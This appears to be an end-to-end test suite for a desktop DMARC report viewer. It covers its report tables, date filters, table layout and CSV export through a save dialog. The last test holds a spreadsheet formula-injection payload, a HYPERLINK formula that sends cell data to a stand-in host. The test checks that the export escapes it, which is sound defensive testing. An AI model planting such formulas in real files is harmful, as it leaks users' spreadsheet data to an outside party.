// The report tables of the summary page in the real program: what they list for stored records, and
// the CSV file saved through the native save dialog.
import { mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";

import { By, until, type WebDriver } from "selenium-webdriver";
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from "vitest";

import { reportXml } from "../web/test/report-xml";
import { eventually, focusWindowNamed, placeWindow, typeKeys, windowsOfClass } from "./desktop";
import { makeTempHome, programPerSuite, startProgram, type RunningProgram, type TempHome } from "./harness";
import { cancelSaveDialog, saveAs } from "./save-dialog";
import { domainFolders } from "./report-folders";
import { writeSettings, type DomainSettings } from "./settings-file";
import { localMidnightSeconds, storedRecord, storeManyRecords, storeReport, type StoredFile } from "./stored-reports";
import { characterBoxesScript, chooseMenuItem, localDateTime, localDay, tableLines, waitUntilLoaded } from "./summary-page";

const dayText = (days: number) => localDay(new Date(localMidnightSeconds(days) * 1000));

const OWN_SERVER = "192.0.2.1";
const REASON = 'forwarded, "list"\nsecond line';


// Two days back, a whole local day; one day back, a report without an end.
const beginA = localMidnightSeconds(-2);
const beginB = localMidnightSeconds(-1) + 6 * 3600;
const fileA: StoredFile = {
  file_name: "a.xml",
  meta_org_name: "receiver.example",
  meta_report_id: "r-1",
  meta_begin: beginA,
  meta_end: beginA + 86399,
  policy_domain: "example.org",
  policy_adkim: "r",
  policy_aspf: "s",
};
const fileB: StoredFile = {
  file_name: "b.xml",
  meta_org_name: 'other, "quoted" org',
  meta_report_id: "r-2",
  meta_begin: beginB,
  meta_end: null,
  policy_domain: "example.org",
  policy_adkim: null,
  policy_aspf: null,
};
const recordsA = [
  storedRecord({
    row_count: "3",
    eval_spf: "fail",
    results_dkim_json: '[{"domain":"example.org","result":"pass"}]',
    results_spf_json: '[{"domain":"mail.example.org","result":"fail"}]',
  }),
  storedRecord({
    row_source_ip: "198.51.100.9",
    row_count: "7",
    eval_disposition: "reject",
    eval_dkim: "fail",
    eval_spf: "fail",
    results_spf_json: '[{"domain":"example.org","result":"softfail"}]',
  }),
];
const recordsB = [
  storedRecord({
    eval_disposition: "quarantine",
    eval_dkim: "fail",
    eval_reason: REASON,
    results_spf_json: '[{"domain":"bounce.example.org","result":"pass"}]',
  }),
];

const CSV_HEADING =
  "Date (representative),Date (begin),Date (end),File name,Reported by,IP address of the sender,# of mails," +
  "Disposition,Reason for disposition,DKIM Evaluated,DKIM auth result,SPF Evaluated,SPF auth result";

// What the page sees of the host's channel: every request it sends from now on, recorded on its way out.
const recordChannel = `
  window.__e2ePosted = [];
  const invoke = window.__VARDEKO_INVOKE__;
  if (!invoke.recording) {
    const recording = (name, args, headers, body) => {
      window.__e2ePosted.push({ name, args });
      return invoke(name, args, headers, body);
    };
    recording.recording = true;
    Object.defineProperty(window, "__VARDEKO_INVOKE__", { value: recording, configurable: true });
  }
`;
const postedRequests = (driver: WebDriver): Promise<{ name: string; args: string }[]> =>
  driver.executeScript("return window.__e2ePosted");

// Through the charts, so that the table is made anew, with the default range.
async function showTableView(driver: WebDriver, item: string): Promise<void> {
  await chooseMenuItem(driver, "Index Charts");
  await chooseMenuItem(driver, item);
  await driver.wait(until.elementLocated(By.id("date-from")), 10_000);
}

async function startWithDomain(home: TempHome): Promise<{ program: RunningProgram; folders: DomainSettings }> {
  const folders = domainFolders(home, OWN_SERVER);
  writeSettings(home, { configOnDomain: { "example.org": folders } });
  const program = await startProgram(home);
  await waitUntilLoaded(program.driver);
  return { program, folders };
}

describe("the report tables", () => {
  let home: TempHome;
  let program: RunningProgram;
  let driver: WebDriver;
  let processed: string;
  let outside: string;
  const showView = (item: string) => showTableView(driver, item);

  beforeAll(async () => {
    home = makeTempHome();
    const started = await startWithDomain(home);
    program = started.program;
    processed = started.folders.pathProcessed;
    driver = program.driver;
    await storeReport(driver, fileA, recordsA);
    await storeReport(driver, fileB, recordsB);
    await driver.navigate().refresh();
    await waitUntilLoaded(driver);
  });
  afterAll(async () => {
    await program?.quit();
    home?.remove();
  });
  // Beside the temporary home: a folder the page reaches only through the save dialog.
  beforeEach(() => {
    outside = mkdtempSync(join(tmpdir(), "vardeko-e2e-outside-"));
  });
  afterEach(() => rmSync(outside, { recursive: true, force: true }));

  it("lists the records of the domain's own servers in six columns", async () => {
    await showView("Report Table");
    expect(await tableLines(driver)).toEqual([
      ["Date", "Reported by", "# of mails", "Disposition", "DKIM result", "SPF result"],
      [dayText(-2), "receiver.example", "3", "none", "pass (pass)", "fail ()"],
      [dayText(-1), 'other, "quoted" org', "1", "quarantine", "fail ()", "pass (pass)"],
    ]);
    const titles = await driver.executeScript(`return [...document.querySelectorAll("table td:nth-child(4)")].map((cell) => cell.getAttribute("title"))`);
    expect(titles).toEqual([null, REASON]);
    const border = await driver.executeScript(`return getComputedStyle(document.querySelector("table td")).borderTopWidth`);
    expect(border).toBe("2px");
    // The inputs offer the days read, and no other.
    const range = await driver.executeScript(
      `return ["value", "min", "max"].map((field) => [document.getElementById("date-from")[field], document.getElementById("date-to")[field]])`,
    );
    expect(range).toEqual([
      [dayText(-30), dayText(1)],
      [dayText(-30), dayText(-30)],
      [dayText(1), dayText(1)],
    ]);
  });

  it("lists the records of other senders in seven columns, with the sender's address", async () => {
    await showView("Report Table (out of config)");
    expect(await tableLines(driver)).toEqual([
      ["Date", "Reported by", "IP address of the sender", "# of mails", "Disposition", "DKIM result", "SPF result"],
      [dayText(-2), "receiver.example", "198.51.100.9", "7", "reject", "fail ()", "fail (softfail)"],
    ]);
  });

  // As the web view's date field hands a chosen day to the page: its value, then a change event.
  const chooseDay = (id: string, day: string) =>
    driver.executeScript(
      `const input = document.getElementById(arguments[0]); input.value = arguments[1]; input.dispatchEvent(new Event("change", { bubbles: true }));`,
      id,
      day,
    );

  it("narrows the lines to the days chosen, read as local days by the web view", async () => {
    await showView("Report Table");
    await chooseDay("date-from", dayText(-1));
    await chooseDay("date-to", dayText(-1));
    expect((await tableLines(driver)).map((line) => line[1])).toEqual(["Reported by", 'other, "quoted" org']);
    await chooseDay("date-from", "");
    expect(await tableLines(driver)).toHaveLength(1);
  });

  const clickCsv = () => driver.findElement(By.xpath('//button[normalize-space()="CSV"]')).click();

  it("saves the lines it lists as the CSV file chosen in the save dialog", async () => {
    await showView("Report Table");
    await clickCsv();
    await saveAs(join(outside, "table"));
    const saved = join(outside, "table.csv");
    expect(await eventually(async () => readdirSync(outside).includes("table.csv"))).toBe(true);
    const expected = [
      CSV_HEADING,
      `${dayText(-2)},${localDateTime(beginA)},${localDateTime(beginA + 86399)},"${processed}/a.xml",` +
        `"receiver.example","192.0.2.1","3","none","","pass","pass","fail",""`,
      `${dayText(-1)},${localDateTime(beginB)},${localDateTime(0)},"${processed}/b.xml",` +
        `"other, ""quoted"" org","192.0.2.1","1","quarantine","forwarded, ""list""\nsecond line","fail","","pass","pass"`,
    ].join("\n");
    // Written in one request, so a file that is there is whole.
    expect(readFileSync(saved)).toEqual(Buffer.concat([Buffer.from([0xef, 0xbb, 0xbf]), Buffer.from(expected)]));
  });

  it("writes nothing when the dialog is cancelled", async () => {
    await showView("Report Table (out of config)");
    await driver.executeScript(recordChannel);
    await clickCsv();
    await cancelSaveDialog();
    // A later export is written; had the cancelled one written, its request would stand before it.
    await clickCsv();
    await saveAs(join(outside, "after"));
    expect(await eventually(async () => readdirSync(outside).includes("after.csv"))).toBe(true);
    expect(readdirSync(outside)).toEqual(["after.csv"]);
    expect((await postedRequests(driver)).map((posted) => posted.name)).toEqual([
      "dialog|save",
      "dialog|save",
      "fs|write_text_file",
    ]);
  });

  it("shows the host's refusal of the chosen path in an error dialog", async () => {
    await showView("Report Table");
    await driver.executeScript(recordChannel);
    // No one may create files in /proc, whatever the user's rights.
    await clickCsv();
    await saveAs("/proc/vardeko-table");
    await focusWindowNamed("Error");
    const posted = await postedRequests(driver);
    expect(posted.map((request) => request.name)).toEqual(["dialog|save", "fs|write_text_file", "dialog|message"]);
    const message = JSON.parse(posted[2].args);
    expect(message).toMatchObject({ title: "Error", kind: "error" });
    expect(message.message).toMatch(/^Error on save \(failed to open file at path: \/proc\/vardeko-table\.csv with error: .+\)$/);
    await typeKeys("Return");
    expect(await tableLines(driver)).toHaveLength(3);
  });
});

describe("a long report table", () => {
  const count = 250;
  // At the table's end, one day later: a name that takes more than the window's width, part of it
  // without a space to break at.
  const longName = `${"Receiver with a long name ".repeat(6)}${"unbroken".repeat(12)}.example`;
  const longCount = 3;
  let home: TempHome;
  let program: RunningProgram;
  let driver: WebDriver;
  beforeAll(async () => {
    home = makeTempHome();
    ({ program } = await startWithDomain(home));
    driver = program.driver;
    await storeManyRecords(driver, { ...fileA, file_name: "many.xml", meta_report_id: "many" }, storedRecord({ row_count: "5" }), count);
    const begin = localMidnightSeconds(-1);
    const long = { ...fileA, file_name: "long.xml", meta_org_name: longName, meta_report_id: "long", meta_begin: begin, meta_end: begin + 86399 };
    await storeManyRecords(driver, long, storedRecord({ eval_dkim: "fail", results_spf_json: '[{"domain":"example.org","result":"pass"}]' }), longCount);
    await driver.navigate().refresh();
    await waitUntilLoaded(driver);
  });
  afterAll(async () => {
    await program?.quit();
    home?.remove();
  });

  const scrollTo = (where: "top" | "end") =>
    driver.executeScript(`const box = document.querySelector("table").parentElement; box.scrollTop = arguments[0] === "top" ? 0 : box.scrollHeight;`, where);

  // Which lines have boxes, how far the box scrolls, and whether the last line lies in its view.
  const layout = (): Promise<{ texts: string[]; laidOut: boolean[]; scrollHeight: number; lastInView: boolean }> =>
    driver.executeScript(`
      const box = document.querySelector("table").parentElement;
      const lines = [...document.querySelectorAll("table tr")];
      const view = box.getBoundingClientRect();
      const last = lines[lines.length - 1].getBoundingClientRect();
      return {
        texts: lines.map((line) => line.textContent),
        laidOut: lines.map((line) => line.getClientRects().length > 0),
        scrollHeight: box.scrollHeight,
        lastInView: last.height > 0 && last.top >= view.top && last.bottom <= view.bottom + 1,
      };
    `);
  // Scrolls again while the lines that open there move the end.
  const scrollToEnd = async () => {
    let scrolled = await layout();
    await driver.wait(async () => {
      await scrollTo("end");
      return (scrolled = await layout()).lastInView;
    }, 30_000);
    return scrolled;
  };

  it("holds every line in the document, lays out only those near the view, and the rest as they scroll near", async () => {
    await showTableView(driver, "Report Table");
    const line = `${dayText(-2)}receiver.example5nonepass ()pass ()`;
    const longLine = `${dayText(-1)}${longName}1nonefail ()pass (pass)`;

    const entered = await layout();
    expect(entered.texts).toEqual([
      "DateReported by# of mailsDispositionDKIM resultSPF result",
      ...Array(count).fill(line),
      ...Array(longCount).fill(longLine),
    ]);
    // The heading and the first lines at once; the last ones, several screens down, not yet.
    expect(entered.laidOut.slice(0, 11).every(Boolean)).toBe(true);
    expect(entered.laidOut.slice(-9).some(Boolean)).toBe(false);

    const scrolled = await scrollToEnd();
    // The long lines at the end fill the view.
    expect(scrolled.laidOut.slice(-longCount).every(Boolean)).toBe(true);
    // A closed block stood in with the height its lines now take, the long ones too: the box scrolls
    // as far as before.
    expect(Math.abs(scrolled.scrollHeight - entered.scrollHeight)).toBeLessThanOrEqual(2);
  });

  // The table's width, each heading's width and the heights of the first lines.
  const geometry = (): Promise<{ table: number; headings: number[]; firstHeights: number[] }> =>
    driver.executeScript(`
      const table = document.querySelector("table");
      const lines = [...table.querySelectorAll("tr")];
      return {
        table: table.getBoundingClientRect().width,
        headings: [...lines[0].children].map((cell) => cell.getBoundingClientRect().width),
        firstHeights: lines.slice(1, 6).map((line) => line.getBoundingClientRect().height),
      };
    `);
  // For every line laid out, how many lines of text each of its cells takes.
  const textLines = (): Promise<number[][]> =>
    driver.executeScript(`
      const linesOf = (cell) => {
        const range = document.createRange();
        range.selectNodeContents(cell);
        return new Set([...range.getClientRects()].map((rect) => Math.round(rect.top))).size;
      };
      return [...document.querySelectorAll("table tr")].slice(1).filter((line) => line.getClientRects().length > 0)
        .map((line) => [...line.children].map(linesOf));
    `);

  it("keeps its column widths and its lines' heights from the top to a long value at its end and back", async () => {
    await showTableView(driver, "Report Table");
    const top = await geometry();
    await scrollToEnd();
    const end = await geometry();
    const cellLines = await textLines();
    await scrollTo("top");
    const back = await geometry();

    expect(end.table).toBe(top.table);
    expect(end.headings).toEqual(top.headings);
    expect(back).toEqual(top);
    // In the window's 800 pixels the long name wraps inside its column; every other value keeps to one line.
    expect(end.table).toBeLessThanOrEqual(800);
    expect(cellLines.at(-1)![1]).toBeGreaterThan(1);
    const othersOnOneLine = (line: number[]) => line.every((lines, column) => column === 1 || lines === 1);
    expect(cellLines.every(othersOnOneLine)).toBe(true);
  });

  // Last: the window keeps its new size.
  it("keeps a closed block as tall as its lines when the window's width changes", async () => {
    await showTableView(driver, "Report Table");
    const narrow = await layout();
    const [window] = await windowsOfClass("Vardeko");
    await placeWindow(window, { x: 0, y: 0, width: 1200, height: 600 });
    await driver.wait(async () => (await geometry()).table > 800, 10_000);
    // A size observer's news comes with the next frame.
    await driver.executeAsyncScript(`requestAnimationFrame(() => requestAnimationFrame(arguments[0]))`);
    const wide = await layout();
    // Wider, the long name takes fewer lines, the closed block that holds it too.
    expect(wide.scrollHeight).toBeLessThan(narrow.scrollHeight);
    const scrolled = await scrollToEnd();
    expect(Math.abs(scrolled.scrollHeight - wide.scrollHeight)).toBeLessThanOrEqual(2);
  });
});

// Receivers send over IPv6 every day, and name themselves at length.
describe("the report tables at the window's first size and at the screen's, with IPv6 senders and a long name", () => {
  const longName = "Receiver with a really long name for its reports department.example";
  const addresses = [
    "2001:db8:85a3::8a2e:370:7334",
    "2a00:1450:4864:20::42f",
    "2001:0db8:85a3:0000:0000:8a2e:0370:7334",
    "::ffff:198.51.100.7",
    "198.51.100.219",
  ];
  const result = (value: string) => `[{"domain":"example.org","result":"${value}"}]`;
  // The longest results a receiver writes, in both columns of one line and crosswise in another.
  const results = [
    { eval_dkim: "fail", results_dkim_json: result("temperror"), eval_spf: "fail", results_spf_json: result("permerror") },
    { eval_spf: "fail", results_spf_json: result("softfail") },
    { eval_dkim: "fail", results_dkim_json: result("permerror"), eval_spf: "none", results_spf_json: result("temperror") },
    { results_dkim_json: result("pass"), results_spf_json: result("pass") },
    {},
  ];
  const records = [OWN_SERVER, ...addresses].map((address, index) =>
    storedRecord({ row_source_ip: address, eval_disposition: "quarantine", ...results[index % results.length] }),
  );
  const suite = programPerSuite((home) => writeSettings(home, { configOnDomain: { "example.org": domainFolders(home, OWN_SERVER) } }));
  beforeAll(async () => {
    await waitUntilLoaded(suite.driver);
    await storeReport(suite.driver, { ...fileA, meta_org_name: longName, meta_report_id: "long" }, records);
    await storeReport(suite.driver, { ...fileA, meta_org_name: "google.com", meta_report_id: "short" }, records);
    await suite.driver.navigate().refresh();
    await waitUntilLoaded(suite.driver);
  });

  // For each line of the table, the cells' texts, each as the lines its characters are laid out on.
  const laidOutLines = (): Promise<string[][][]> =>
    suite.driver.executeScript(`${characterBoxesScript}
      const linesOf = (cell) => {
        const lines = [];
        let top = -Infinity;
        for (const { character, box } of characterBoxes(cell)) {
          // A space where a line breaks is laid out nowhere: it stays with the line it ends.
          if (character !== " ") {
            if (box.top > top + box.height / 2) lines.push("");
            top = Math.max(top, box.top);
          }
          lines[lines.length - 1] += character;
        }
        return lines;
      };
      return [...document.querySelectorAll("table tr")].slice(1).map((line) => [...line.children].map(linesOf));
    `);
  // How far the table and each cell's content reach beyond their boxes.
  const overflow = (): Promise<{ table: number; cells: number }> =>
    suite.driver.executeScript(`
      const box = document.querySelector("table").parentElement;
      const cells = [...document.querySelectorAll("table td")];
      return {
        table: box.scrollWidth - box.clientWidth,
        cells: Math.max(...cells.map((cell) => cell.scrollWidth - cell.clientWidth)),
      };
    `);

  // How a cell's lines may end: after a group of an address, at most three lines of it, before the "("
  // of a result, between the words of a name (none of those here is wider than its column may be); in
  // a wide window only a name breaks.
  type Breaking = (lines: string[]) => boolean;
  const endsAfter = (ending: RegExp): Breaking => (lines) => lines.slice(0, -1).every((line) => ending.test(line));
  const oneLine: Breaking = (lines) => lines.length === 1;
  const either = (...ways: Breaking[]): Breaking => (lines) => ways.some((way) => way(lines));
  const breakingOf = (view: string, wide: boolean): Breaking[] => {
    const name = endsAfter(/ $/);
    const address = wide ? oneLine : (lines: string[]) => lines.length <= 3 && endsAfter(/[:.]$/)(lines);
    const result = wide ? oneLine : either(oneLine, (lines) => lines.length === 2 && lines[1].startsWith("("));
    return view === "Report Table"
      ? [oneLine, name, oneLine, oneLine, result, result]
      : [oneLine, name, address, oneLine, oneLine, result, result];
  };

  // First, in the window's first size.
  it("copies an address broken over lines as it stands in the report", async () => {
    await showTableView(suite.driver, "Report Table (out of config)");
    expect((await laidOutLines())[0][2].length).toBeGreaterThan(1);
    const copied = await suite.driver.executeScript(`
      const cell = document.querySelectorAll("table tr")[1].children[2];
      getSelection().selectAllChildren(cell);
      return [getSelection().toString(), cell.textContent, cell.innerText];
    `);
    expect(copied).toEqual(Array(3).fill(addresses[0]));
  });

  describe.each([
    { width: 800, height: 600 },
    { width: 1280, height: 1024 },
  ])("at $width x $height", (size) => {
    beforeAll(async () => {
      const [window] = await windowsOfClass("Vardeko");
      await placeWindow(window, { x: 0, y: 0, ...size });
      await suite.driver.wait(async () => (await suite.driver.executeScript("return innerWidth")) === size.width, 10_000);
    });

    it.each(["Report Table", "Report Table (out of config)"])("%s fits its box whole, and breaks a value only between its pieces", async (view) => {
      await showTableView(suite.driver, view);
      expect(await overflow()).toEqual({ table: 0, cells: 0 });
      const lines = await laidOutLines();
      const breaking = breakingOf(view, size.width >= 1280);
      expect(lines.flatMap((cells) => cells.filter((cell, column) => !breaking[column](cell)))).toEqual([]);
      // Every character of an address is laid out, in its order.
      if (view !== "Report Table") expect(lines.map((cells) => cells[2].join(""))).toEqual([...addresses, ...addresses]);
    });
  });
});

describe("the CSV file of a report from anyone", () => {
  it("puts a single quote before the report's texts that a spreadsheet would take for a formula", async () => {
    const home = makeTempHome();
    const outside = mkdtempSync(join(tmpdir(), "vardeko-e2e-outside-"));
    // The import reads the name from the report file, where its ampersand is written as XML writes it.
    const formula = '=HYPERLINK("http://x.example/?"&A1,"Click")';
    const folders = domainFolders(home, "10.0.0.0");
    const begin = localMidnightSeconds(-2);
    const xml = reportXml({ org: formula.replace("&", "&amp;"), reportId: "formula", begin, end: begin + 86399 });
    writeFileSync(join(folders.pathSource, "formula.xml"), xml);
    writeSettings(home, { configOnDomain: { "example.org": folders } });
    const program = await startProgram(home);
    try {
      await waitUntilLoaded(program.driver);
      await showTableView(program.driver, "Report Table");
      await program.driver.findElement(By.xpath('//button[normalize-space()="CSV"]')).click();
      await saveAs(join(outside, "formula"));
      expect(await eventually(async () => readdirSync(outside).includes("formula.csv"))).toBe(true);
      const [, line] = readFileSync(join(outside, "formula.csv"), "utf8").split("\n");
      expect(line).toContain(`,"'${formula.replaceAll('"', '""')}","10.0.0.0","1","none",`);
    } finally {
      await program.quit();
      home.remove();
      rmSync(outside, { recursive: true, force: true });
    }
  });
});
